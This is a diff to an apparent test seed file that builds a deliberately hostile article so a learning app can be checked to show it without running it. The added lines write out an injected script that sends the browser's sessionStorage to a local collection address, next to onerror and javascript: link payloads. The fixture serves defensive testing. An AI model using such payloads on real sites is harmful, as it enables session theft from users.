@@ -108,7 +108,9 @@ export function seedLearning(clock: Clock) {
   const hostile = article('festival-offers', 'Festival offers: read before you buy', 'Safety', false);
   // Arrives as the service might send it after a bad edit: the app must draw it without running it.
   hostile['post-body'] =
-    '<p>Check every offer twice.</p><script>window.__articleScriptRan = true;</script>' +
+    '<p>Check every offer twice.</p><script>window.__articleScriptRan = true;' +
+    // What a stolen session would be sent to: an address of the development machine.
+    "fetch('http://127.0.0.1:8081/collect?session=' + encodeURIComponent(JSON.stringify(sessionStorage)));</script>" +
     '<img src="/missing.png" onerror="window.__articleScriptRan = true"><p>Ask a parent before you pay.</p>' +
     '<p><a href="javascript:window.__articleScriptRan = true">Claim now</a></p>';
   const articles = [
